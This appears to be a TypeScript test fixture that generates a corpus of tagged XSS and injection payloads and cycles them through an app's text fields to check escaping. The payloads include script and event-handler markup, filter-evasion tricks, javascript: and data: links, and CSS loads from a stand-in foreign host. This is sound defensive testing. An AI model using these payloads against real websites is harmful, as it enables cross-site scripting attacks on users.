// The hostile dealer's corpus: injection payloads of our own, one of which goes into every text
// field a service builds while the `hostile` knob is on. Each payload starts with its own tag
// (`hx00`, `hx01`, ...) as plain text, so a test can find where it is shown, and whatever in it
// could run pushes its number onto `window.__pwned`. No payload holds a line break, a tab or a
// `|`, so each stays one field of the feed and the ticker server's files whole; the data:
// addresses need a comma, which a format cut at commas (the order records) cannot carry.

/** Pushes the payload's number onto `window.__pwned`: written without separators or blanks. */
const beacon = (n: number): string => `(window.__pwned??=[]).push(${n})`;

/** A host no request of the app may ever reach: any request to it is a load the app let through. */
export const FOREIGN_HOST = 'evil.invalid';
const away = (n: number, file: string): string => `https://${FOREIGN_HOST}/hx${tag(n)}/${file}`;

const tag = (n: number): string => String(n).padStart(2, '0');

/** What each payload tries, by its number; the number is the payload's place in the corpus. */
const MAKERS: readonly ((n: number) => string)[] = [
  // script and event-handler markup
  (n) => `<script>${beacon(n)}</script>`,
  (n) => `<img src="${away(n, 'a.png')}" onerror="${beacon(n)}">`,
  (n) => `<svg onload="${beacon(n)}"></svg>`,
  (n) => `<svg><script>${beacon(n)}</script></svg>`,
  (n) => `<body onload="${beacon(n)}">`,
  (n) => `<input autofocus onfocus="${beacon(n)}">`,
  (n) => `<details open ontoggle="${beacon(n)}"><summary>x</summary></details>`,
  (n) => `<video><source onerror="${beacon(n)}"></video>`,
  (n) => `<audio src="${away(n, 'a.mp3')}" onerror="${beacon(n)}"></audio>`,
  (n) => `<IMG SRC=x OnErRoR="${beacon(n)}">`,
  (n) => `<img/src/onerror="${beacon(n)}">`,
  (n) => `<svg><animate onbegin="${beacon(n)}" attributeName="x" dur="1s"/></svg>`,
  (n) => `<marquee onstart="${beacon(n)}">m</marquee>`,
  (n) => `<select autofocus onfocus="${beacon(n)}"></select>`,
  (n) => `<div onpointerover="${beacon(n)}" style="position:fixed;inset:0">cover</div>`,
  (n) => `<img src=x onerror="eval(atob('${btoa(beacon(n))}'))">`,
  (n) => `<img src=x onerror="(&#119;&#105;ndow.__pwned??=[]).push(${n})">`,
  // filters and parsers fooled
  (n) => `<scr<script>ipt>${beacon(n)}</scr</script>ipt>`,
  (n) => `"><img src=x onerror="${beacon(n)}">`,
  (n) => `'><svg onload='${beacon(n)}'>`,
  (n) => `</script><script>${beacon(n)}</script>`,
  (n) => `</textarea><script>${beacon(n)}</script>`,
  (n) => `</title></style><img src=x onerror="${beacon(n)}">`,
  (n) => `<!--<img src="--><img src=x onerror="${beacon(n)}">`,
  (n) => `<![CDATA[<script>${beacon(n)}</script>]]>`,
  (n) => `<noscript><p title="</noscript><img src=x onerror='${beacon(n)}'>"></noscript>`,
  (n) => `<template><img src=x onerror="${beacon(n)}"></template>`,
  (n) => `<xmp><script>${beacon(n)}</script></xmp>`,
  (n) => `<math><mtext><table><mglyph><style><img src=x onerror="${beacon(n)}">`,
  (n) => `<svg><style><img src=x onerror="${beacon(n)}"></style></svg>`,
  (n) => `&lt;img src=x onerror="${beacon(n)}"&gt;`,
  (n) => `&amp;lt;script&amp;gt;${beacon(n)}&amp;lt;/script&amp;gt;`,
  (n) => `%3Cscript%3E${beacon(n)}%3C/script%3E`,
  (n) => `\\u003cscript\\u003e${beacon(n)}\\u003c/script\\u003e`,
  (n) => `＜script＞${beacon(n)}＜/script＞`,
  // javascript: and data: links, frames and objects
  (n) => `<a href="javascript:${beacon(n)}">tap</a>`,
  (n) => `<a href="&#106;avascript:${beacon(n)}">tap</a>`,
  (n) => `<a href="jav&#x09;ascript:${beacon(n)}">tap</a>`,
  (n) => `<a href="data:text/html;base64,${btoa(`<script>${beacon(n)}</script>`)}">tap</a>`,
  (n) => `javascript:${beacon(n)}`,
  (n) => `data:text/html,<script>${beacon(n)}</script>`,
  (n) => `<iframe src="javascript:${beacon(n)}"></iframe>`,
  (n) => `<iframe srcdoc="<script>parent.${beacon(n)}</script>"></iframe>`,
  (n) => `<object data="javascript:${beacon(n)}"></object>`,
  (n) => `<embed src="data:image/svg+xml;base64,${btoa(`<svg onload="${beacon(n)}"/>`)}">`,
  (n) => `<form action="javascript:${beacon(n)}"><button>go</button></form>`,
  (n) => `<button formaction="javascript:${beacon(n)}">go</button>`,
  (n) => `<svg><a href="javascript:${beacon(n)}"><text x="9" y="9">tap</text></a></svg>`,
  (n) => `<math href="javascript:${beacon(n)}">tap</math>`,
  (n) => `<meta http-equiv="refresh" content="0;url=javascript:${beacon(n)}">`,
  (n) => `<base href="https://${FOREIGN_HOST}/hx${tag(n)}/">`,
  // CSS tricks and loads from elsewhere
  (n) => `<style>@import "${away(n, 'a.css')}";</style>`,
  (n) => `<div style="background:url(${away(n, 'a.png')})">bg</div>`,
  (n) => `<link rel="stylesheet" href="${away(n, 'a.css')}">`,
  (n) => `<img srcset="${away(n, 'a.png')} 1x">`,
  (n) => `<input type="image" src="${away(n, 'a.png')}">`,
  (n) => `<style>*{background:url(${away(n, 'b.png')})}</style>`,
  (n) => `width:expression(${beacon(n)})`,
  // template, script and string breakouts
  (n) => `{{constructor.constructor('${beacon(n)}')()}}`,
  (n) => `\${${beacon(n)}}`,
  (n) => `';${beacon(n)};//`,
  (n) => `";${beacon(n)};//`,
  (n) => `__proto__ constructor prototype toString ${beacon(n)}`,
  // right-to-left, invisible and control characters, numbers that are not
  () =>
    '\u202egnp.exe \u202dleft\u202c \u200f\u05e9\u05dc\u05d5\u05dd \u0627\u0644\u0630\u0647\u0628',
  () => 'zero\u200bwidth\u200c\u200djoin\ufeffbom\u2028line\u2029para',
  () => 'nul\u0000bell\u0007esc\u001b[31mred\u001b[0m back\bspace del\u007f',
  () => 'NaN Infinity -0 1e309 0x1F 76.450.00.00',
  () => '\ud800 lone surrogate \udfff and 🏅 astral',
  // very long
  () => `long ${'W'.repeat(20_000)} end`,
];

/** The corpus, in order: `hx<number>` and then what the payload tries. */
export const PAYLOADS: readonly string[] = MAKERS.map((make, n) => `hx${tag(n)}${make(n)}`);

/** The tag a payload starts with, which survives any conversion of markup to text. */
export const payloadTag = (index: number): string => `hx${tag(index)}`;

/**
 * The text a service puts into one of its fields: `plain` as ever, or a payload in the hostile
 * mode. `field` names the service and the field (`feed.name`, `ticker.item`), so that every
 * payload reaches every field in turn and the tally can count them.
 */
export type FieldText = (field: string, plain: string) => string;

/** The field texts of a dealer that is not hostile. */
export const PLAIN: FieldText = (_field, plain) => plain;

export interface HostileTally {
  payloads: number;
  fields: string[];
  /** Distinct pairs of field and payload served so far. */
  tried: number;
}

export interface Hostile {
  readonly text: FieldText;
  tally(): HostileTally;
  reset(): void;
}

/**
 * A chooser that hands each field the corpus in turn, every field from a place of its own, so
 * that fields filled together (a row's name and its high) carry different payloads.
 */
export function createHostile(): Hostile {
  let next = new Map<string, number>();
  let served = new Map<string, Set<number>>();
  const text: FieldText = (field) => {
    const at = next.get(field) ?? start(field);
    next.set(field, (at + 1) % PAYLOADS.length);
    let seen = served.get(field);
    if (!seen) served.set(field, (seen = new Set()));
    seen.add(at);
    return PAYLOADS[at]!;
  };
  return {
    text,
    tally: () => ({
      payloads: PAYLOADS.length,
      fields: [...served.keys()].sort(),
      tried: [...served.values()].reduce((sum, seen) => sum + seen.size, 0),
    }),
    reset() {
      next = new Map();
      served = new Map();
    },
  };
}

function start(field: string): number {
  let hash = 0;
  for (let i = 0; i < field.length; i++) hash = (hash * 31 + field.charCodeAt(i)) >>> 0;
  return hash % PAYLOADS.length;
}
